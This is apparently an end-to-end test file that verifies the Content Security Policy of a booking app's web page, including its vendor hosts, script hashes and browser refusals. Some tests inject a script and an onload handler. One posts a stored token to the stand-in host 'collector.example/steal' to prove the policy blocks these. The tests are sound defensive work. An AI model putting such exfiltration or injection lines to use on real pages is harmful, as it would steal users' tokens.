import assert from 'node:assert/strict';
import { existsSync, readFileSync } from 'node:fs';
import { resolve } from 'node:path';
import { describe, it } from 'node:test';
import type { Page } from 'playwright-core';
import {
  allows,
  applyPolicy,
  formatPolicy,
  hostPageOf,
  inlineScripts,
  parsePolicy,
  scriptHash,
} from '../scripts/csp.ts';
import { searchPage } from './helpers/booking.mts';
import { unexpectedErrors, type PolicyViolation } from './helpers/browser.mts';
import { useAppHarness } from './helpers/harness.mts';
import { navigateInApp, openHomeAs } from './helpers/home.mts';
import { openLogin, waitForNoLoading } from './helpers/login.mts';
import {
  BUY_CREDITS,
  GOOD_VISA,
  enableCredits,
  presentedModal,
  removeStoredCard,
  shownPage,
  typeCard,
} from './helpers/payments.mts';
import { E2E_DIST, type TestProvider } from './helpers/provider.mts';
import { VENDOR_HOSTS, localAddress } from './helpers/vendor-hosts.mts';

const RIDER = 'rider@tavlin.test';
/** The release build (`npm run build`), served with the vendors' and the server's hosts answered locally. */
const RELEASE_DIST = resolve(process.env['E2E_RELEASE_DIST'] ?? 'dist/app');
/**
 * What each vendor's published guidance asks of the page's policy for the script version the app
 * loads, as one address of each kind: the map (Maps JavaScript API, content security policy guide
 * and its list of domains), Stripe.js version 2 (script and frames of js.stripe.com, its card
 * tokens by a request to api.stripe.com, made by XMLHttpRequest, by a frame of js.stripe.com or
 * by a script request, JSONP) and Braintree's web client 3.97 (its guide's table).
 */
const VENDOR_GUIDANCE: [string, string][] = [
  ['script-src', 'https://maps.googleapis.com/maps/api/js?v=3.45'],
  ['script-src', 'https://maps.gstatic.com/maps-api-v3/api/js/main.js'],
  ['img-src', 'https://maps.googleapis.com/maps/vt?pb=tile'],
  ['img-src', 'https://maps.gstatic.com/mapfiles/transparent.png'],
  ['img-src', 'https://khms0.google.com/kh/v=1'],
  ['img-src', 'https://lh3.googleusercontent.com/p/photo'],
  ['img-src', 'data:image/png;base64,iVBORw0KGgo='],
  ['frame-src', 'https://www.google.com/maps/embed'],
  ['connect-src', 'https://maps.googleapis.com/maps/api/mapsjs/gen_204?csp_test=true'],
  ['connect-src', 'https://www.google.com/maps/api/js/QuotaService.RecordEvent'],
  ['connect-src', 'https://maps.gstatic.com/mapfiles/api-3'],
  ['connect-src', 'data:application/json,{}'],
  ['connect-src', 'blob:https://app.example/4f1c'],
  ['font-src', 'https://fonts.gstatic.com/s/roboto/v30/a.woff2'],
  ['style-src', 'https://fonts.googleapis.com/css?family=Roboto'],
  ['worker-src', 'blob:https://app.example/4f1c'],
  ['script-src', 'https://js.stripe.com/v2/'],
  ['script-src', 'https://api.stripe.com/v1/tokens?callback=sjsonp1'],
  ['connect-src', 'https://api.stripe.com/v1/tokens'],
  ['frame-src', 'https://js.stripe.com/v2/channel.html'],
  ['frame-src', 'https://hooks.stripe.com/redirect'],
  ['script-src', 'https://js.braintreegateway.com/web/3.97.2/js/client.min.js'],
  ['script-src', 'https://assets.braintreegateway.com/web/3.97.2/js/frame.js'],
  ['img-src', 'https://assets.braintreegateway.com/web/3.97.2/images/logo.svg'],
  ['frame-src', 'https://assets.braintreegateway.com/web/3.97.2/html/frame.html'],
  ['connect-src', 'https://api.braintreegateway.com/merchants/m/client_api/v1/configuration'],
  ['connect-src', 'https://client-analytics.braintreegateway.com/m'],
  ['connect-src', 'https://payments.braintree-api.com/graphql'],
];
/** What Chromium writes to the console for each refusal these tests provoke. */
const REFUSALS = [/Refused to (execute|connect|load)/, /violates the following Content Security Policy/];

function builtHostPage(): string {
  return readFileSync(hostPageOf(E2E_DIST), 'utf8');
}

function policyOf(page: string): Map<string, string[]> {
  const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(page);
  assert.ok(meta, 'the host page carries its policy in a meta element');
  return parsePolicy(meta[1]);
}

describe('the host page policy, as the build writes it', () => {
  it('names every inline script of the built page by its hash and allows no other inline script', () => {
    const page = builtHostPage();
    const policy = policyOf(page);
    const scripts = inlineScripts(page);
    assert.ok(scripts.length >= 2, "the start pages' preload script and the style sheet switch are inline");
    const hashes = policy.get('script-src')!.filter((source) => source.startsWith("'sha256-"));
    assert.deepEqual(hashes.sort(), scripts.map(scriptHash).sort());
    assert.ok(!policy.get('script-src')!.includes("'unsafe-inline'"));
    assert.ok(!policy.get('script-src')!.includes("'unsafe-eval'"));
    assert.doesNotMatch(page.replace(/<script\b[\s\S]*?<\/script>/g, ''), /<[a-z][^>]*\son[a-z]+=/i);
    for (const [directive, sources] of [
      ['default-src', ["'self'"]],
      ['object-src', ["'none'"]],
      ['base-uri', ["'self'"]],
      ['form-action', ["'self'"]],
    ] as const)
      assert.deepEqual(policy.get(directive), sources, directive);
    assert.match(page, /<meta name="referrer" content="strict-origin-when-cross-origin">/);
  });

  it('gives the production page the vendors, the provider servers and the sign-on authority', () => {
    const source = readFileSync('src/index.html', 'utf8')
      .replace(/\n\s+/g, ' ')
      .replace(/<meta\s+/g, '<meta ');
    const providers = JSON.parse(readFileSync('src/config/providers.json', 'utf8')) as { serverUrl: string }[];
    const page = source.replace(/" \/>/g, '">') + '<script>window.started = true;</script>';
    const built = applyPolicy(page, providers, 'https://maps.googleapis.com/maps/api/js');
    const policy = policyOf(built.page);
    assert.ok(policy.get('script-src')!.includes(scriptHash('window.started = true;')));
    const connect = policy.get('connect-src')!;
    for (const origin of [
      "'self'",
      'https://api.tavlin.app',
      'https://login.microsoftonline.com',
      'https://maps.googleapis.com',
      'https://api.stripe.com',
      'https://api.braintreegateway.com',
    ])
      assert.ok(connect.includes(origin), `connect-src names ${origin}`);
    assert.ok(!connect.includes('https:'), 'the release page connects only to the hosts it names');
    const missing = VENDOR_GUIDANCE.filter(([directive, address]) => !allows(policy.get(directive) ?? [], address));
    assert.deepEqual(missing, [], "every address of the vendors' guidance is allowed");
    // Nothing the app calls evaluates text as code or runs a script made in the page.
    for (const source of ["'unsafe-eval'", 'blob:', 'data:', 'https:'])
      assert.ok(!policy.get('script-src')!.includes(source), `script-src leaves out ${source}`);
    assert.ok(policy.get('frame-src')!.includes('https://login.microsoftonline.com'));
    assert.deepEqual(policy.get('img-src'), ["'self'", 'data:', 'blob:', 'https:']);
    assert.deepEqual(policy.get('worker-src'), ["'self'", 'blob:']);
    assert.deepEqual(policy.get('style-src')?.slice(0, 2), ["'self'", "'unsafe-inline'"]);
  });

  it('refuses a page it cannot name: a changed script gets a new hash, a handler or an outside script fails', () => {
    const meta = `<meta http-equiv="Content-Security-Policy" content="default-src 'self'; script-src 'self' 'sha256-stale='">`;
    const page = (script: string, more = '') => `<head>${meta}${more}</head><body><script>${script}</script></body>`;
    const built = policyOf(applyPolicy(page('go(2)'), []).page).get('script-src');
    assert.deepEqual(built, ["'self'", scriptHash('go(2)')]);
    const cases: [string, string][] = [
      [page('go()', '<img src="x.png" onerror="go()">'), 'event handler attribute'],
      [page('go()', '<script src="https://scripts.example/x.js"></script>'), 'outside the policy'],
      [page('go()', '<script src="//scripts.example/x.js"></script>'), 'outside the policy'],
      [page('go()').replace("'self' 'sha", "'self' 'unsafe-inline' 'sha"), "'unsafe-inline'"],
      ['<head></head><body></body>', 'no Content-Security-Policy'],
    ];
    for (const [input, message] of cases) assert.throws(() => applyPolicy(input, []), new RegExp(message));
    assert.throws(() => applyPolicy(page('go()'), [], 'https://maps.example/api/js'), /outside the policy/);
    for (const [sources, address, allowed] of [
      [["'self'", 'data:'], 'data:image/gif;base64,R0lG', true],
      [["'self'"], 'data:image/gif;base64,R0lG', false],
      [['blob:'], 'blob:http://127.0.0.1/1', true],
      [['https://*.google.com'], 'https://www.google.com/maps', true],
      [['https://*.google.com'], 'https://google.com/maps', false],
      [['https://*.google.com'], 'https://www.google.com.example/maps', false],
      [["'self'"], 'vendor/maps/api/js', true],
    ] as const)
      assert.equal(allows([...sources], address), allowed, `${sources.join(' ')} for ${address}`);
  });
});

describe('the running app under its policy', () => {
  const app = useAppHarness();

  it('starts to sign-in without a violation, with its styles applied', async () => {
    const { page } = app.session;
    await openLogin(page, app.provider.url);
    const sheets = await page.evaluate(() =>
      [...document.querySelectorAll<HTMLLinkElement>('link[rel="stylesheet"]')].map((link) => link.media),
    );
    assert.ok(sheets.length > 0);
    assert.ok(
      sheets.every((media) => media === 'all' || media === ''),
      `style sheets switched on: ${sheets}`,
    );
    assert.deepEqual(await page.evaluate(() => window.__policyViolations), []);
    assert.deepEqual(unexpectedErrors(app.session), []);
  });

  it('does not run a script put into the page, nor a handler in markup, and reports each', async () => {
    const { page } = app.session;
    await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.scriptRan = true;';
      document.body.append(script);
      // As if a server text had passed the sanitiser: its markup goes in as it stands.
      const holder = document.createElement('div');
      holder.innerHTML =
        '<img alt="" src="data:image/gif;base64,R0lGODlhAQABAIAAAAAAAP///yH5BAEAAAAALAAAAAABAAEAAAIBRAA7" onload="window.handlerRan = true">';
      document.body.append(holder);
    });
    await page.waitForFunction(() => (window.__policyViolations?.length ?? 0) >= 2);
    const ran = await page.evaluate(() => {
      const flags = window as unknown as { scriptRan?: boolean; handlerRan?: boolean };
      return { script: flags.scriptRan === true, handler: flags.handlerRan === true };
    });
    assert.deepEqual(ran, { script: false, handler: false });
    const directives = (await page.evaluate(() => window.__policyViolations ?? [])).map((entry) => entry.directive);
    assert.deepEqual(directives.sort(), ['script-src-attr', 'script-src-elem']);
    assert.equal(app.session.violations.length, 2, app.session.violations.join('\n'));
    // Taken: these two were provoked, and the session's close fails on any left.
    app.session.violations.splice(0);
    assert.deepEqual(unexpectedErrors(app.session, REFUSALS), []);
  });

  it('does not let a script of the page send the stored token to another host', async () => {
    const { page } = app.session;
    await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
    const outcome = await page.evaluate(async () => {
      try {
        await fetch('http://collector.example/steal', { method: 'POST', body: 'token', mode: 'no-cors' });
        return 'sent';
      } catch {
        return 'refused';
      }
    });
    assert.equal(outcome, 'refused');
    await page.waitForFunction(() => (window.__policyViolations?.length ?? 0) === 1);
    const [violation] = (await page.evaluate(() => window.__policyViolations)) ?? [];
    assert.equal(violation?.directive, 'connect-src');
    assert.equal(violation?.blocked, 'http://collector.example/steal');
    app.session.violations.splice(0);
    assert.deepEqual(unexpectedErrors(app.session, REFUSALS), []);
  });
});

/** Answers a routed request as the given answer does; a request left when the page closed needs none. */
async function answer(page: Page, respond: () => Promise<void>): Promise<void> {
  try {
    await respond();
  } catch (error) {
    if (!page.isClosed()) throw error;
  }
}

/**
 * Answers the release build's server, the vendors' script hosts and the hosts their scripts reach
 * from the local provider, so the page loads everything from the hosts its policy names.
 */
async function routeReleaseHosts(page: Page, providerUrl: string): Promise<void> {
  await page.route(
    (url) => localAddress(url.href, providerUrl) !== undefined,
    (route) =>
      answer(page, async () => {
        const url = localAddress(route.request().url(), providerUrl)!;
        await route.fulfill({ response: await route.fetch({ url }) });
      }),
  );
}

/** Serves the host page with the given sources taken out of its policy, as a page that lacks them. */
async function routePolicyWithout(page: Page, provider: TestProvider, removed: [string, string][]): Promise<void> {
  const hostPage = (url: URL) => url.origin === provider.origin && !/\.[a-z0-9]+$/i.test(url.pathname);
  await page.route(hostPage, (route) =>
    answer(page, async () => {
      const response = await route.fetch();
      const html = await response.text();
      const meta = /<meta http-equiv="Content-Security-Policy" content="([^"]*)">/.exec(html);
      if (!meta) return route.fulfill({ response, body: html });
      const directives = parsePolicy(meta[1]);
      for (const [directive, source] of removed)
        directives.set(
          directive,
          (directives.get(directive) ?? []).filter((entry) => entry !== source),
        );
      const policy = `<meta http-equiv="Content-Security-Policy" content="${formatPolicy(directives)}">`;
      await route.fulfill({ response, body: html.replace(meta[0], policy) });
    }),
  );
}

/** What the map stand-in reached of the vendor's hosts once the map is drawn. */
async function mapHostsReached(page: Page): Promise<{ directive: string; address: string; outcome: string }[]> {
  await searchPage(page).locator('#map[data-maps-stand-in="map"]').waitFor({ state: 'attached' });
  await page.waitForFunction(
    () => (window as unknown as { __mapsStandIn?: { reachedAll?: boolean } }).__mapsStandIn?.reachedAll,
  );
  return page.evaluate(
    () =>
      (window as unknown as { __mapsStandIn: { reached: { directive: string; address: string; outcome: string }[] } })
        .__mapsStandIn.reached,
  );
}

/** Opens the card form from "Buy Credits" with no stored card and asks the processor to add a good card. */
async function addCardThroughProcessor(page: Page, provider: TestProvider): Promise<void> {
  await enableCredits(provider.control);
  await removeStoredCard(provider.control, provider.origin, RIDER, 'card-visa-4242');
  await openHomeAs(page, provider.control, provider.origin, RIDER);
  await navigateInApp(page, BUY_CREDITS);
  await shownPage(page, 'app-buy-credits').locator('#add-credit-card-button').click();
  const form = await presentedModal(page, 'app-credit-card-form');
  await typeCard(form, GOOD_VISA);
  await form.locator('.form-validation-error').first().waitFor({ state: 'detached' });
  await form.locator('#add-credit-card').click();
}

/** The violations a test provoked on purpose, taken from the session so that its close does not fail. */
async function takeViolations(page: Page, violations: string[]): Promise<PolicyViolation[]> {
  const provoked = (await page.evaluate(() => window.__policyViolations)) ?? [];
  violations.splice(0);
  return provoked;
}

describe(
  'the release build under its policy',
  { skip: !existsSync(RELEASE_DIST) && `no release build in ${RELEASE_DIST}` },
  () => {
    const app = useAppHarness({ staticDir: RELEASE_DIST });

    it('starts signed in and shows the booking search with its map, reaching the map hosts without a violation', async () => {
      const { page } = app.session;
      await routeReleaseHosts(page, app.provider.url);
      const policy = policyOf(await (await page.request.get(app.provider.url)).text());
      assert.ok(policy.get('connect-src')!.includes('https://api.tavlin.app'));
      await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
      const reached = await mapHostsReached(page);
      const scripts = await page.evaluate(() => [...document.scripts].map((script) => script.src).filter(Boolean));
      assert.ok(
        scripts.some((src) => src.startsWith('https://maps.googleapis.com/maps/api/js')),
        scripts.join(' '),
      );
      assert.deepEqual(
        reached.filter((entry) => entry.outcome !== 'loaded'),
        [],
        'each request of the map stand-in was answered',
      );
      const hosts = new Set(
        reached.map((entry) => (/^https:\/\/([^/]+)/.exec(entry.address) ?? [])[1]).filter(Boolean),
      );
      assert.deepEqual([...hosts].sort(), VENDOR_HOSTS.filter((host) => host !== 'api.stripe.com').sort());
      assert.deepEqual([...new Set(reached.map((entry) => entry.directive))].sort(), [
        'connect-src',
        'frame-src',
        'img-src',
        'style-src',
        'worker-src',
      ]);
      assert.deepEqual(await page.evaluate(() => window.__policyViolations), []);
      assert.deepEqual(unexpectedErrors(app.session), []);
      // Requests the page still makes are not answered once the test has ended.
      await page.unrouteAll({ behavior: 'ignoreErrors' });
    });

    it('adds a card through the processor, whose library asks its host for the token by a script request', async () => {
      const { page } = app.session;
      await routeReleaseHosts(page, app.provider.url);
      const tokenRequests: string[] = [];
      page.on('request', (request) => {
        if (request.url().startsWith('https://api.stripe.com/')) tokenRequests.push(request.resourceType());
      });
      await addCardThroughProcessor(page, app.provider);
      await page.locator('ion-modal:has(app-credit-card-form)').waitFor({ state: 'detached' });
      await waitForNoLoading(page);
      const [vault] = await app.provider.control.waitForRequests(
        { path: 'rest/payment/stripe-client-vault/', method: 'POST' },
        1,
      );
      assert.match(String((vault.body as { source?: string }).source), /^tok_/);
      assert.deepEqual(tokenRequests, ['script']);
      assert.deepEqual(await page.evaluate(() => window.__policyViolations), []);
      assert.deepEqual(unexpectedErrors(app.session), []);
      await page.unrouteAll({ behavior: 'ignoreErrors' });
    });

    const refusals: {
      name: string;
      removed: [string, string][];
      journey: (page: Page) => Promise<void>;
      refused: [string, RegExp][];
      expected: RegExp[];
    }[] = [
      {
        name: "the processor's token host in script-src",
        removed: [['script-src', 'https://api.stripe.com']],
        journey: async (page) => {
          await addCardThroughProcessor(page, app.provider);
          await page.locator('ion-toast', { hasText: 'Could not add this credit card. Please try again.' }).waitFor();
        },
        refused: [['script-src-elem', /^https:\/\/api\.stripe\.com\/v1\/tokens\?/]],
        expected: [/Failed to obtain the Stripe card token/, /Failed to add the credit card/],
      },
      {
        name: 'google.com, data: and blob: in connect-src and google.com in frame-src',
        removed: [
          ['connect-src', 'https://*.google.com'],
          ['connect-src', 'data:'],
          ['connect-src', 'blob:'],
          ['frame-src', 'https://*.google.com'],
        ],
        journey: async (page) => {
          await openHomeAs(page, app.provider.control, app.provider.origin, RIDER);
          await mapHostsReached(page);
        },
        refused: [
          ['connect-src', /^https:\/\/www\.google\.com\//],
          ['connect-src', /^data/],
          ['connect-src', /^blob/],
          // A refused frame of another origin is reported by its origin alone.
          ['frame-src', /^https:\/\/www\.google\.com(\/|$)/],
        ],
        expected: [],
      },
    ];
    for (const { name, removed, journey, refused, expected } of refusals) {
      it(`refuses what the vendor's script needs without ${name}`, async () => {
        const built = policyOf(readFileSync(hostPageOf(RELEASE_DIST), 'utf8'));
        for (const [directive, source] of removed)
          assert.ok(built.get(directive)?.includes(source), `the built policy has ${source} in ${directive}`);
        const { page } = app.session;
        await routeReleaseHosts(page, app.provider.url);
        await routePolicyWithout(page, app.provider, removed);
        await journey(page);
        // Each refusal is reported by its own event, which may come after the journey's last step.
        await page.waitForFunction((count) => (window.__policyViolations?.length ?? 0) >= count, refused.length);
        const violations = (await takeViolations(page, app.session.violations)).map(
          (violation) => [violation.directive, violation.blocked] as const,
        );
        for (const [directive, blocked] of refused)
          assert.ok(
            violations.some(([seen, address]) => seen === directive && blocked.test(address)),
            `${directive} refused ${blocked} (saw ${JSON.stringify(violations)})`,
          );
        assert.ok(
          violations.every(([seen, address]) =>
            refused.some(([directive, blocked]) => seen === directive && blocked.test(address)),
          ),
          `no other refusal (saw ${JSON.stringify(violations)})`,
        );
        assert.deepEqual(unexpectedErrors(app.session, [...REFUSALS, ...expected]), []);
        await page.unrouteAll({ behavior: 'ignoreErrors' });
      });
    }
  },
);
